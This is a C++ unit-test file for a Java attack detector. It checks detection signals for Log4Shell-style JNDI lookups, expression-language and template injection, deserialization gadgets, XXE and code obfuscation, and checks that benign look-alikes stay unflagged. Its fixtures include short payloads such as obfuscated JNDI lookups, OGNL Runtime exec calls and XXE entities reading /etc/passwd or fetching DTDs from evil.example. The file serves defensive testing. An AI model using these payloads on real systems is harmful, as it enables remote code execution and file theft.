#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "analyzers/java/java_lexer.h"
#include "analyzers/java/java_phases.h"
#include "analyzers/java/java_test_util.h"
#include "common/encoding.h"
#include "common/unicode.h"

namespace quarn::analyzers {
namespace {

using testing::Find;
using testing::Signals;

using namespace std::string_literals;

using PhaseFn = JavaEvidenceList (*)(std::string_view, std::string_view, const JavaPatternHits*);

// Fits the deserialization phase to the common signature by passing an empty raw payload. Cases
// run through it can therefore never show the binary header signal, which needs the raw bytes.
JavaEvidenceList phase4(std::string_view n, std::string_view l, const JavaPatternHits* h) {
  return javaPhase4Deserialization(n, l, {}, h);
}

// The expected list is complete and ordered: a surplus signal fails the case, and an empty list
// states that the phase must stay silent on the text.
struct PhaseCase {
  const char* name;
  PhaseFn phase;
  std::string text;
  std::vector<std::string> want;  // signals in order
};

// GoogleTest would otherwise print the bytes of the struct as the parameter. It finds this
// function by the type of its argument, so it has to stay in the namespace of PhaseCase.
void PrintTo(const PhaseCase& c, std::ostream* os) { *os << c.name; }

// Reduces each record to its signal and strength, so that one comparison of two vectors covers
// order, number and score. The scores are compared exactly, without a tolerance: the two ways of
// matching may not differ at all.
std::vector<std::pair<std::string, double>> strengths(const JavaEvidenceList& ev) {
  std::vector<std::pair<std::string, double>> out;
  for (const auto& e : ev) out.emplace_back(e.Signal, e.Strength());
  return out;
}

// Runs a phase pattern by pattern and again with the one-pass scan; both must agree.
JavaEvidenceList run(PhaseFn phase, const std::string& text) {
  // The lower-case text and the scan hits must both come from this normalised text; hits from
  // another text would make the phase skip or try the wrong patterns.
  std::string norm = normalizeJavaInput(text);
  std::string lower = common::ToLowerUnicode(norm);
  auto plain = phase(norm, lower, nullptr);
  JavaPatternHits hits = ScanJavaPatterns(norm);
  EXPECT_TRUE(hits.Valid);
  EXPECT_EQ(strengths(phase(norm, lower, &hits)), strengths(plain)) << text;
  return plain;
}

class JavaPhaseSignalsTest : public ::testing::TestWithParam<PhaseCase> {};

// Besides the expected signals, each case checks through run that the single scan and the separate
// patterns agree, so a new row covers both ways at once.
TEST_P(JavaPhaseSignalsTest, Signals) {
  const auto& c = GetParam();
  EXPECT_EQ(Signals(run(c.phase, c.text)), c.want) << c.text;
}

// Puts the four header bytes of a Java serialization stream before the body. The header contains a
// NUL, so its length is given explicitly. The encoded text starts with rO0AB: the bytes AC ED 00
// give rO0A, and the upper six bits of 05 give B. Bodies with NUL bytes must be passed as string
// literals with the s suffix, or they would end early.
std::string serialBase64(std::string_view body) {
  return common::Base64Encode(std::string("\xAC\xED\x00\x05", 4) + std::string(body));
}

INSTANTIATE_TEST_SUITE_P(
    Phases, JavaPhaseSignalsTest,
    ::testing::Values(
        // lookups
        PhaseCase{"jndi", javaPhase2JNDI, "${jndi:ldap://x}", {"jndi_lookup", "jndi_bare_protocol", "jndi_protocol_ldap"}},
        PhaseCase{"jndi_nested", javaPhase2JNDI, "${${lower:j}ndi:ldap://h/a}",
                  {"log4shell_obfuscated", "log4j_nested_lookup", "jndi_protocol_ldap"}},
        PhaseCase{"protocol_list_order", javaPhase2JNDI, "rmi://a ldap://b", {"jndi_protocol_ldap"}},
        PhaseCase{"protocol_ldaps", javaPhase2JNDI, "ldaps://x", {"jndi_protocol_ldaps"}},
        PhaseCase{"protocol_without_jndi", javaPhase2JNDI, "see iiop://host", {"jndi_protocol_iiop"}},
        PhaseCase{"bare_jndi", javaPhase2JNDI, "jndi : rmi : //h", {"jndi_bare_protocol"}},
        PhaseCase{"plain_lookup_none", javaPhase2JNDI, "${user}", {}},
        PhaseCase{"nested_empty_key_default", javaPhase2JNDI, "${${::-j}${::-n}di:x}",
                  {"log4shell_obfuscated", "log4j_nested_lookup"}},
        PhaseCase{"nested_k8s_default", javaPhase2JNDI, "${j${k8s:k5:-ND}i:x}",
                  {"log4shell_obfuscated", "log4j_nested_lookup"}},
        // "${X:-${Y}}" is the shell's default, "${${name}_SRCS}" CMake's: log4j resolves neither.
        PhaseCase{"shell_default_value", javaPhase2JNDI, "${var:-string} \"$var\" ${var:=x} ${a} ${b}", {}},
        PhaseCase{"shell_nested_default", javaPhase2JNDI, "${XDG_CONFIG_HOME:-${HOME}/.config}", {}},
        PhaseCase{"cmake_nested_variable", javaPhase2JNDI, "set(${example}_SRCS ${${example}_PROTOS})", {}},
        // expression languages
        PhaseCase{"spel_T", javaPhase3ExpressionLanguage, "T(java.lang.Runtime)", {"spel_type_access"}},
        PhaseCase{"spel_new", javaPhase3ExpressionLanguage, "new java.lang.ProcessBuilder", {"spel_new_dangerous"}},
        PhaseCase{"spel_new_constructor", javaPhase3ExpressionLanguage, "new Thread (r).start()", {"spel_new_dangerous"}},
        PhaseCase{"english_new_process", javaPhase3ExpressionLanguage,
                  "forking (each request is handled by a new process); a New Thread of discussion", {}},
        PhaseCase{"spel_var", javaPhase3ExpressionLanguage, "#{systemProperties}", {"spel_var_access"}},
        PhaseCase{"ognl", javaPhase3ExpressionLanguage, "%{#a=@java.lang.Runtime@getRuntime().exec('id')}",
                  {"ognl_static_access", "ognl_exec"}},
        PhaseCase{"ognl_context", javaPhase3ExpressionLanguage, "#_memberAccess['x']", {"ognl_context_access"}},
        PhaseCase{"jsp_el", javaPhase3ExpressionLanguage, "${pageContext.request}", {"jsp_el_access"}},
        PhaseCase{"jsp_el_param", javaPhase3ExpressionLanguage, "${param.user}", {"jsp_el_access"}},
        PhaseCase{"jsp_el_header_index", javaPhase3ExpressionLanguage, "${header[\"User-Agent\"]}", {"jsp_el_access"}},
        PhaseCase{"jsp_el_cookie", javaPhase3ExpressionLanguage, "${ cookie.JSESSIONID.value }", {"jsp_el_access"}},
        // shell parameter expansions and build variables that share an implicit object's name
        PhaseCase{"shell_pattern_substitution", javaPhase3ExpressionLanguage,
                  "did not spell ${param/pattern/string} substitution correctly", {}},
        PhaseCase{"shell_transform", javaPhase3ExpressionLanguage,
                  "There is a new ${parameter@operator} family of operators", {}},
        PhaseCase{"build_variable", javaPhase3ExpressionLanguage, "install(FILES ${header_files} DESTINATION include)", {}},
        PhaseCase{"uel_chain", javaPhase3ExpressionLanguage, "${x.getClass().forName('a')}",
                  {"uel_method_chain", "el_class_chain"}},
        // deserialization
        PhaseCase{"serial_hex", phase4, "aced0005", {"java_serial_hex"}},
        PhaseCase{"serial_hex_spaced", phase4, "ACED 0005", {"java_serial_hex"}},
        PhaseCase{"serial_b64_templates", phase4, serialBase64("sr\x00\x1B"s + "com.sun.xalan.TemplatesImpl"),
                  {"java_serial_base64", "serial_payload_templatesi"}},
        PhaseCase{"serial_b64_undecodable", phase4, "rO0ABCDEFGHIJ", {"java_serial_base64"}},
        PhaseCase{"serial_b64_no_fragment", phase4, serialBase64("t\x00\x0Bhello world"s), {"java_serial_base64"}},
        PhaseCase{"type_alone", phase4, "@type", {"fastjson_autotype"}},
        PhaseCase{"jackson_rce", phase4,
                  R"({"@type":"com.sun.org.apache.xalan.internal.xsltc.trax.TemplatesImpl"} enableDefaultTyping)",
                  {"fastjson_type_attack", "fastjson_autotype", "jackson_default_typing", "jackson_polymorph_rce"}},
        PhaseCase{"xstream", phase4, "<sorted-set>", {"xstream_gadget"}},
        PhaseCase{"snakeyaml", phase4, "!!java.net.URLClassLoader [[!!java.net.URL [x]]]", {"snakeyaml_constructor"}},
        PhaseCase{"gadget", phase4, "CommonsCollections5", {"gadget_chain_class"}},
        PhaseCase{"gadget_qualified", phase4, "java.util.Hashtable", {"gadget_chain_class"}},
        PhaseCase{"gadget_numbered", phase4, "ysoserial Hibernate1 'id'", {"gadget_chain_class"}},
        PhaseCase{"gadget_payload_name", phase4, "payload Spring1", {"gadget_chain_class"}},
        // Gadget names that are words: a city, part of a word, a coupon, a laptop's sleep.
        PhaseCase{"gadget_words", phase4,
                  "city=Rome; works in Chrome; enviroment; code SPRING10; hibernate the laptop; Clojure talk", {}},
        // ... or end a sentence: a full stop is no package separator.
        PhaseCase{"gadget_words_sentence_end", phase4,
                  "We moved to Rome. Bears hibernate. I wrote it in Clojure.\nSee /en/Rome. Hashtable.", {}},
        PhaseCase{"gadget_internal_name", phase4, "Lorg/hibernate/engine/spi/TypedValue;", {"gadget_chain_class"}},
        PhaseCase{"gadget_package_after", phase4, "(clojure.core/comp eval)", {"gadget_chain_class"}},
        PhaseCase{"deser_api", phase4, "new ObjectInputStream(in)", {"deser_code_pattern"}},
        // reflection
        PhaseCase{"forname", javaPhase5Reflection, "Class.forName(\"x\")", {"reflect_forname"}},
        PhaseCase{"defineclass", javaPhase5Reflection, "loader.defineClass(b)", {"reflect_defineclass"}},
        PhaseCase{"unsafe", javaPhase5Reflection, "f = U.class.getDeclaredField(\"theUnsafe\")", {"sun_unsafe"}},
        PhaseCase{"method_handle", javaPhase5Reflection, "MethodHandles.lookup()", {"method_handle"}},
        // script engines
        PhaseCase{"engine", javaPhase7Scripting, "new ScriptEngineManager().getEngineByName(\"js\")",
                  {"scripting_engine"}},
        PhaseCase{"nashorn", javaPhase7Scripting, "load(\"nashorn:mozilla_compat.js\")", {"scripting_nashorn"}},
        PhaseCase{"graal", javaPhase7Scripting, "org.graalvm.polyglot.Context.newBuilder()", {"scripting_graalvm"}},
        PhaseCase{"groovy", javaPhase7Scripting, "new GroovyShell().evaluate(s)", {"scripting_groovy"}},
        PhaseCase{"groovy_meta", javaPhase7Scripting, "def methodMissing(String n, a)", {"groovy_meta_programming"}},
        PhaseCase{"beanshell", javaPhase7Scripting, "new bsh.Interpreter().eval(s)", {"scripting_beanshell"}},
        PhaseCase{"kotlin", javaPhase7Scripting, "KotlinScript", {"scripting_kotlin"}},
        // XML
        PhaseCase{"xmldecoder", javaPhase8XML, "new XMLDecoder(in)", {"xml_decoder"}},
        PhaseCase{"xslt", javaPhase8XML, "<xsl:value-of select=\"x\"/>", {"xslt_exec"}},
        PhaseCase{"xxe", javaPhase8XML, "<!DOCTYPE a [<!ENTITY x SYSTEM \"file:///etc/passwd\">]>", {"xxe_entity"}},
        PhaseCase{"xxe_param", javaPhase8XML, "<!DOCTYPE a [<!ENTITY % p SYSTEM \"http://h/e.dtd\"> %p;]>",
                  {"xxe_entity", "xxe_entity_chain"}},
        PhaseCase{"xxe_two", javaPhase8XML,
                  "<!DOCTYPE a [<!ENTITY x SYSTEM \"file:///a\"><!ENTITY y SYSTEM \"file:///b\">]>",
                  {"xxe_entity", "xxe_entity_chain"}},
        PhaseCase{"three_entities", javaPhase8XML, "<!ENTITY a \"1\"><!ENTITY b \"2\"><!ENTITY c \"3\">",
                  {"xml_entity_expansion"}},
        PhaseCase{"w3c_doctype", javaPhase8XML,
                  "<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.0 Transitional//EN\"\n"
                  "  \"http://www.w3.org/TR/REC-html40/loose.dtd\"><html></html>",
                  {}},
        PhaseCase{"w3c_public_id_other_system", javaPhase8XML,
                  "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" \"http://evil.example/x.dtd\">",
                  {"xxe_entity"}},
        // Published DTDs: a public identifier alone, a name or a file beside the document, the
        // owner's own copy, a subset of the document's own entities. Another source, or an
        // external entity in the subset, is still the attack.
        PhaseCase{"public_id_alone", javaPhase8XML, "<!DOCTYPE html PUBLIC \"-//W3C//DTD HTML 4.01//EN\">", {}},
        PhaseCase{"system_urn", javaPhase8XML,
                  "<?xml version=\"1.0\"?>\n<!DOCTYPE fontconfig SYSTEM \"urn:fontconfig:fonts.dtd\">\n<fontconfig/>", {}},
        PhaseCase{"dtd_beside_document", javaPhase8XML,
                  "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" \"xhtml1-strict.dtd\">", {}},
        PhaseCase{"owner_site", javaPhase8XML,
                  "<!DOCTYPE busconfig PUBLIC \"-//freedesktop//DTD D-BUS Bus Configuration 1.0//EN\"\n"
                  " \"http://www.freedesktop.org/standards/dbus/1.0/busconfig.dtd\"><busconfig/>",
                  {}},
        PhaseCase{"owner_site_own_entities", javaPhase8XML,
                  "<!DOCTYPE refentry PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
                  "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\" [\n <!ENTITY dhpackage \"systemd-tool\">\n"
                  " <!ENTITY dhsection \"1\">\n]><refentry/>",
                  {}},
        PhaseCase{"owner_site_external_entity", javaPhase8XML,
                  "<!DOCTYPE refentry PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
                  "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\" [ <!ENTITY x SYSTEM \"file:///etc/passwd\"> ]>",
                  {"xxe_entity"}},
        PhaseCase{"owner_site_parameter_entity", javaPhase8XML,
                  "<!DOCTYPE r PUBLIC \"-//W3C//DTD XHTML 1.0//EN\" \"http://www.w3.org/x.dtd\" "
                  "[<!ENTITY % p SYSTEM \"http://evil.example/e.dtd\"> %p;]>",
                  {"xxe_entity", "xxe_entity_chain"}},
        PhaseCase{"published_doctype_own_entities", javaPhase8XML,
                  "<!doctype refentry PUBLIC \"-//OASIS//DTD DocBook V4.1//EN\" [\n"
                  "  <!-- a manual page: `docbook-to-man manpage.sgml > manpage.1' -->\n"
                  "  <!ENTITY manfirstname \"<firstname>Ada</firstname>\">\n"
                  "  <!ENTITY mandate \"<date>May 2024</date>\">\n"
                  "  <!ENTITY mantitle \"&manpackage; User Manual\">\n"
                  "  <!ENTITY manpackage \"quarn\">\n]>\n<refentry>&mantitle;</refentry>",
                  {}},
        // ... as the raw body of a JSON request holds it
        PhaseCase{"published_doctype_own_entities_in_json", javaPhase8XML,
                  "{\"body\": \"<!doctype refentry PUBLIC \\\"-//OASIS//DTD DocBook V4.1//EN\\\" [\\n"
                  "  <!ENTITY manfirstname \\\"Ada\\\">\\n  <!ENTITY mandate \\\"May 2024\\\">\\n"
                  "  <!ENTITY manpackage \\\"quarn\\\">\\n]>\\n<refentry/>\"}",
                  {}},
        PhaseCase{"published_doctype_subset_cut_short", javaPhase8XML,
                  "<!doctype refentry PUBLIC \"-//OASIS//DTD DocBook V4.1//EN\" [\n\n"
                  "<!-- Process this file with docbook-to-man: `docbook-to-man manpage.sgml > manpage.1'. -->\n",
                  {}},
        PhaseCase{"subset_cut_short_external_entity", javaPhase8XML,
                  "<!DOCTYPE r PUBLIC \"-//W3C//DTD XHTML 1.0//EN\" [ <!ENTITY x SYSTEM \"file:///etc/passwd\">",
                  {"xxe_entity"}},
        PhaseCase{"published_doctype_expansion_bomb", javaPhase8XML,
                  "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" \"xhtml1-strict.dtd\" [\n"
                  " <!ENTITY a \"lol\"><!ENTITY b \"&a;&a;&a;&a;\"><!ENTITY c \"&b;&b;&b;&b;\">]><html>&c;</html>",
                  {"xml_entity_expansion"}},
        PhaseCase{"system_absolute_path", javaPhase8XML, "<!DOCTYPE foo SYSTEM \"/etc/passwd\">", {"xxe_entity"}},
        PhaseCase{"system_traversal", javaPhase8XML, "<!DOCTYPE foo SYSTEM \"../../../etc/passwd\">", {"xxe_entity"}},
        PhaseCase{"system_other_site", javaPhase8XML, "<!DOCTYPE foo SYSTEM \"http://evil.example/x.dtd\"><foo/>",
                  {"xxe_entity"}},
        PhaseCase{"public_id_file_scheme", javaPhase8XML,
                  "<!DOCTYPE foo PUBLIC \"-//X//DTD Y//EN\" \"file:///etc/passwd\">", {"xxe_entity"}},
        PhaseCase{"public_id_address", javaPhase8XML,
                  "<!DOCTYPE foo PUBLIC \"-//X//DTD Y//EN\" \"http://127.0.0.1:9/y.dtd\">", {"xxe_entity"}},
        PhaseCase{"xinclude", javaPhase8XML, "<xi:include href=\"file:///etc/passwd\"/>", {"xinclude"}},
        // templates
        PhaseCase{"freemarker", javaPhase9Templates, "<#assign ex=\"freemarker.template.utility.Execute\"?new()>",
                  {"template_freemarker"}},
        PhaseCase{"freemarker_directive_new", javaPhase9Templates,
                  "<@x \"freemarker.template.utility.Execute\"?new()(\"id\")/>", {"template_freemarker"}},
        // Perl's POD writes C<@EXPORT>; a user directive calls a macro the template already has.
        PhaseCase{"pod_code_mark", javaPhase9Templates, "See C<@EXPORT> and C<@EXPORT_OK>.", {}},
        PhaseCase{"velocity", javaPhase9Templates, "#set($x=1)", {"template_velocity"}},
        PhaseCase{"thymeleaf", javaPhase9Templates, "__${T(x)}__::.x", {"template_thymeleaf"}},
        PhaseCase{"pebble", javaPhase9Templates, "{{ x.getClass() }}", {"template_pebble"}},
        // pattern set
        PhaseCase{"runtime_exec", javaPhase10Regex, "Runtime.getRuntime().exec(c)", {"regex_runtime_exec"}},
        PhaseCase{"package", javaPhase10Regex, "java.lang.Runtime", {"regex_java_package"}},
        PhaseCase{"import", javaPhase10Regex, "import java.io.File;", {"regex_import"}},
        PhaseCase{"jdbc", javaPhase10Regex, "jdbc:h2:mem:test", {"regex_jdbc_url"}},
        PhaseCase{"agent", javaPhase10Regex, "public static void agentmain(String a)", {"regex_java_agent"}}));

// Names one signal whose numbers are checked; other records in the same result are ignored, so a
// text may trigger more than the case is about.
struct StrengthCase {
  const char* name;
  PhaseFn phase;
  std::string text;
  std::string signal;
  double confidence;
  double weight;
};

// The overload is needed for this type as well, since the one for PhaseCase does not apply to it.
void PrintTo(const StrengthCase& c, std::ostream* os) { *os << c.name; }

class JavaPhaseStrengthTest : public ::testing::TestWithParam<StrengthCase> {};

TEST_P(JavaPhaseStrengthTest, ConfidenceAndWeight) {
  const auto& c = GetParam();
  auto ev = run(c.phase, c.text);
  auto* e = Find(ev, c.signal);
  // Stops the test before the pointer is used and lists the signals that were found instead, which
  // shows whether the pattern failed or the name changed.
  ASSERT_TRUE(e) << c.text << " -> " << ::testing::PrintToString(Signals(ev));
  // The tolerance absorbs the rounding of decimal fractions in binary; the smallest step between
  // the values in the table is far larger.
  EXPECT_NEAR(e->Confidence, c.confidence, 1e-9);
  EXPECT_NEAR(e->Weight, c.weight, 1e-9);
}

// The pairs show how the same signal grows with its surroundings. One env lookup has 0.9 and
// weight 2.0, two or three reach 1.0 and 2.5, and four have 0.95 with the same weight. A second
// lower lookup lifts 0.7 and 1.0 to 0.8 and 1.5. A reflective invoke rises from 0.7 to 0.93 when
// setAccessible is in the text, and a transformer factory from 0.7 to 0.88 when newTemplates is. A
// change to one of these steps has to be made here too.
INSTANTIATE_TEST_SUITE_P(
    Phases, JavaPhaseStrengthTest,
    ::testing::Values(
        StrengthCase{"env_one", javaPhase2JNDI, "${env:USER}", "log4j_nested_lookup", 0.9, 2.0},
        StrengthCase{"env_two", javaPhase2JNDI, "${env:USER}${env:HOME}", "log4j_nested_lookup", 1.0, 2.5},
        StrengthCase{"env_three", javaPhase2JNDI, "${env:A}${env:B}${env:C}", "log4j_nested_lookup", 1.0, 2.5},
        StrengthCase{"env_four", javaPhase2JNDI, "${env:A}${env:B}${env:C}${env:D}", "log4j_nested_lookup", 0.95, 2.5},
        StrengthCase{"lower_one", javaPhase2JNDI, "${lower:x}", "log4j_nested_lookup", 0.7, 1.0},
        StrengthCase{"lower_two", javaPhase2JNDI, "${lower:x}${lower:y}", "log4j_nested_lookup", 0.8, 1.5},
        StrengthCase{"invoke_alone", javaPhase5Reflection, "m.invoke(o)", "reflect_invoke", 0.7, 1.2},
        StrengthCase{"invoke_accessible", javaPhase5Reflection, "m.setAccessible(true); m.invoke(o)", "reflect_invoke",
                     0.93, 2.0},
        StrengthCase{"transformer_weak", javaPhase8XML, "TransformerFactory.newInstance()", "xml_transformer", 0.7, 1.2},
        StrengthCase{"transformer_templates", javaPhase8XML, "TransformerFactory.newInstance().newTemplates(x)",
                     "xml_transformer", 0.88, 1.8},
        StrengthCase{"spring_plain", javaPhase10Regex, "org.springframework.expression.spel", "regex_spring_framework",
                     0.85, 1.5},
        StrengthCase{"spring_xml", javaPhase10Regex, "new ClassPathXmlApplicationContext(u)", "regex_spring_framework",
                     0.92, 2.0}));

// The call to setAccessible counts twice: it strengthens reflect_invoke, as the table above shows,
// and adds a record of its own, which follows the invoke in the list.
TEST(JavaPhase5Test, SetAccessibleAddsItsOwnRecord) {
  auto ev = run(javaPhase5Reflection, "f.setAccessible(true);m.invoke(o)");
  EXPECT_EQ(Signals(ev), (std::vector<std::string>{"reflect_invoke", "reflect_setaccessible"}));
}

// The stream header contains a NUL byte, and normalising removes NUL bytes. The phase can
// therefore recognise a binary stream only from the raw payload in its third argument.
TEST(JavaPhase4Test, BinaryHeaderSeenInRawPayload) {
  // The length is spelled out because the literal contains NUL bytes: 4 bytes of header, 2 for sr,
  // 2 for the length of the name and 17 for java.util.HashMap make 25. It must be adjusted
  // whenever the literal changes.
  std::string raw("\xAC\xED\x00\x05sr\x00\x11java.util.HashMap", 25);
  std::string norm = normalizeJavaInput(raw);
  // Confirms the premise of the test: if normalising kept the NUL, the header could survive and
  // the comparison below would prove nothing.
  EXPECT_EQ(norm.find('\0'), std::string::npos);
  auto ev = javaPhase4Deserialization(norm, common::ToLowerUnicode(norm), raw);
  EXPECT_TRUE(Find(ev, "java_serial_binary"));
  // the normalised text alone never shows it
  EXPECT_FALSE(Find(javaPhase4Deserialization(norm, common::ToLowerUnicode(norm)), "java_serial_binary"));
}

// The check decodes at most three base64 chunks of a text, which bounds the work on long input.
// With three harmless chunks in front the gadget is the fourth and is not looked at; with one in
// front it is the second and is found.
TEST(JavaBase64PayloadTest, StopsAfterThreeChunks) {
  // The blank at the end separates the chunks. Without it they would run together into one stretch
  // of base64 characters, and the count of chunks would no longer be what the test assumes.
  std::string junk = serialBase64("t\x00\x0Bhello world"s) + " ";
  // The two bytes after sr are the length of the class name, hexadecimal 11, which is 17 for
  // java.lang.Runtime.
  std::string gadget = serialBase64("sr\x00\x11java.lang.Runtime"s);
  std::string text = junk + junk + junk + gadget;
  JavaEvidenceList out;
  javaCheckBase64Payload(text, out);
  EXPECT_TRUE(out.empty());
  out.clear();
  javaCheckBase64Payload(junk + gadget, out);
  EXPECT_EQ(Signals(out), (std::vector<std::string>{"serial_payload_runtime"}));
}

// Hands over the raw text along with the normalised one, because a Unicode escape is visible only
// before normalising. The tokens are not merged here, so string literals and operators are looked
// at as the tokenizer gives them.
JavaEvidenceList phase6(const std::string& cut) {
  std::string norm = normalizeJavaInput(cut);
  std::string lower = common::ToLowerUnicode(norm);
  return javaPhase6Obfuscation(cut, norm, lower, tokenizeJava(norm));
}

TEST(JavaPhase6Test, Signals) {
  // Both encoded texts lead to the same signal, so the rows below cannot tell them apart; what the
  // decoded content changes is the strength, which the next test checks.
  std::string runtimeB64 = common::Base64Encode("Runtime.getRuntime().exec(\"id\")");
  std::string helloB64 = common::Base64Encode("hello there, general reader");
  struct Case {
    std::string cut;
    std::vector<std::string> want;
  } cases[] = {
      {"\\u0052untime", {"obfuscation_unicode_runtime"}},
      {"%5Cu0052untime", {}},
      {"\\u0052untime and runtime", {}},  // the word was already there in plain text
      {"new char[]{'R','u','n',116,105,109,101}", {"obfuscation_chararray_runtime"}},
      {"new char[]{'/','b','i','n','/','s','h'}", {"obfuscation_chararray_/bin/sh"}},
      {"new byte[]{1,2}", {}},
      {"new StringBuilder().append(a)", {"obfuscation_stringbuilder"}},
      {"\"Run\" + \"time\"", {"obfuscation_concat_runtime"}},
      {"\"a\" + \"b\"", {}},
      {"Base64.getDecoder().decode(\"" + helloB64 + "\")", {"obfuscation_base64"}},
      {"Base64.getDecoder().decode(\"" + runtimeB64 + "\")", {"obfuscation_base64"}},
  };
  for (const auto& c : cases) EXPECT_EQ(Signals(phase6(c.cut)), c.want) << c.cut;
}

// A call to the decoder alone has 0.8 and weight 1.5. If its literal decodes to a text with
// Runtime in it, the same signal rises to 0.95 and 2.5; no second record is added.
TEST(JavaPhase6Test, Base64Strength) {
  auto weak = phase6("Base64.getDecoder().decode(s)");
  // The size is asserted before the access to the first element, which would be invalid on an
  // empty list.
  ASSERT_EQ(weak.size(), 1u);
  EXPECT_DOUBLE_EQ(weak[0].Confidence, 0.8);
  EXPECT_DOUBLE_EQ(weak[0].Weight, 1.5);
  auto strong = phase6("Base64.getDecoder().decode(\"" + common::Base64Encode("xx Runtime xx") + "\")");
  ASSERT_EQ(strong.size(), 1u);
  EXPECT_DOUBLE_EQ(strong[0].Confidence, 0.95);
  EXPECT_DOUBLE_EQ(strong[0].Weight, 2.5);
}

// A long run of hexadecimal digits is decoded and searched for a watched word, but no further than
// its first 200 digits, which are 100 bytes. The word is found when zeros follow it and missed
// when 200 zeros precede it. One extra digit leaves half a byte and rules out a short run, while a
// long run is cut to an even 200 first.
TEST(JavaPhase6Test, HexClassBytes) {
  std::string hex = common::HexEncode("yv66vgAAx java.lang.Runtime exec");  // 34 bytes, 68 digits
  struct Case {
    std::string text;
    bool want;
  } cases[] = {
      {hex, true},
      {hex + "a", false},                                      // odd run of at most 200 digits
      {hex + std::string(200, '0'), true},                     // decoded on its first 200 digits
      {std::string(200, '0') + hex, false},                    // the word lies past the first 200
      {common::HexEncode(std::string(40, 'x')), false},
  };
  for (const auto& c : cases)
    EXPECT_EQ(Find(phase6(c.text), "obfuscation_hex_class") != nullptr, c.want) << c.text.size();
}

// Quoted characters are collected before numeric codes, whatever their order in the array, so
// {82,'u','n'} gives unR and not Run. Rows with mixed notation are right only when the quoted part
// comes first.
TEST(JavaCharArrayTest, QuotedCharactersBeforeCodes) {
  EXPECT_EQ(resolveJavaCharArray("new char[]{'R','u','n',116,105,109,101}"), "Runtime");
  EXPECT_EQ(resolveJavaCharArray("new char[]{82,'u','n'}"), "unR");
  // The quoted escape is kept as its two characters, a backslash and n. The codes 7 and 300 are
  // dropped as not printable and out of range, and 65 becomes A.
  EXPECT_EQ(resolveJavaCharArray("new char[]{'\\n',7,300,65}"), "\\nA");
  EXPECT_EQ(resolveJavaCharArray("new byte[]{82}"), "");
}

// The literals of the first chain are joined without their quotes; the chain behind the semicolon
// is left alone. A single literal is no concatenation and gives an empty string, which callers can
// take as nothing found.
TEST(JavaStringConcatTest, JoinsFirstChain) {
  EXPECT_EQ(resolveJavaStringConcat("x = \"Run\" + \"ti\" + \"me\"; y = \"a\" + \"b\""), "Runtime");
  EXPECT_EQ(resolveJavaStringConcat("\"alone\""), "");
}

// Each phase stamps its own short name on its records. One text per phase is enough, since the
// loop below checks every record that the text produces and not just the first.
TEST(JavaPhaseLocationTest, EachPhaseNamesItself) {
  struct Case {
    PhaseFn phase;
    std::string text;
    std::string location;
  } cases[] = {
      {javaPhase2JNDI, "${jndi:ldap://x}", "jndi"},
      {javaPhase3ExpressionLanguage, "T(java.lang.Runtime)", "el"},
      {phase4, "aced0005", "deser"},
      {javaPhase5Reflection, "m.invoke(o)", "reflect"},
      {javaPhase7Scripting, "nashorn", "scripting"},
      {javaPhase8XML, "new XMLDecoder(x)", "xml"},
      {javaPhase9Templates, "#set($a=1)", "template"},
      {javaPhase10Regex, "agentmain", "regex"},
  };
  for (const auto& c : cases) {
    auto ev = run(c.phase, c.text);
    // An empty list would let the loop below pass without checking a single record.
    ASSERT_FALSE(ev.empty()) << c.text;
    for (const auto& e : ev) EXPECT_EQ(e.Location, c.location) << c.text;
  }
}

}  // namespace
}  // namespace quarn::analyzers

namespace quarn::analyzers {
namespace {

// Compares the single scan with the separate patterns on an empty text, on plain words and on a
// text packed with triggers for many phases. The first two show that the scan adds nothing of its
// own, the third that it loses nothing when many patterns match at once. The comparison itself
// takes place inside run, so its return value is not needed here.
TEST(JavaPatternScanTest, OnePassAgreesWithEachPattern) {
  const std::string texts[] = {
      "",
      "plain words only",
      "${jndi:ldap://x} ${env:A}${env:B} T(java.lang.Runtime).getRuntime().exec('id') #{request} "
      "%{#_memberAccess} @java.lang.Runtime@getRuntime rO0ABXNyABFqYXZh Class.forName(\"x\").getMethod(\"y\")"
      ".invoke(null) m.setAccessible(true) defineClass( theUnsafe new ScriptEngineManager() nashorn "
      "GroovyShell.evaluate( methodMissing bsh.Interpreter KotlinScript new XMLDecoder( <!ENTITY % a SYSTEM \"x\"> "
      "<xi:include href=x> <#assign a=1> #set($a=1) __${x}__ {{x.getClass()}} import java.io.File jdbc:h2:mem: "
      "agentmain CommonsCollections5 <sorted-set> !!java.net.URL x {\"@type\":\"x.TemplatesImpl\"} DefaultTyping "
      "new char[]{'a'} new StringBuilder().append \"ab\" + \"cd\" Base64.getDecoder() TransformerFactory.newInstance "
      "<xsl:param> ClassPathXmlApplicationContext ObjectInputStream( MethodHandles.lookup",
  };
  PhaseFn phases[] = {javaPhase2JNDI,      javaPhase3ExpressionLanguage, phase4,           javaPhase5Reflection,
                      javaPhase7Scripting, javaPhase8XML,                javaPhase9Templates, javaPhase10Regex};
  for (const auto& t : texts)
    for (auto p : phases) run(p, t);
  // Index 2 is the text with the many triggers; a text inserted before it would shift the index
  // and empty the checks that follow.
  std::string norm = normalizeJavaInput(texts[2]);
  auto hits = ScanJavaPatterns(norm);
  // Agreement means little if hardly a pattern matches, so more than 40 must. A pattern added to
  // the scan should get a trigger in the text above, or the comparison will not exercise its
  // match.
  EXPECT_GT(hits.Hit.count(), 40u);
  std::string lower = common::ToLowerUnicode(norm);
  auto tokens = tokenizeJava(norm);
  // The last argument is the one difference between the two calls: the hits of the scan, or null
  // to try each pattern by itself.
  EXPECT_EQ(strengths(javaPhase6Obfuscation(texts[2], norm, lower, tokens, &hits)),
            strengths(javaPhase6Obfuscation(texts[2], norm, lower, tokens, nullptr)));
}

}  // namespace
}  // namespace quarn::analyzers
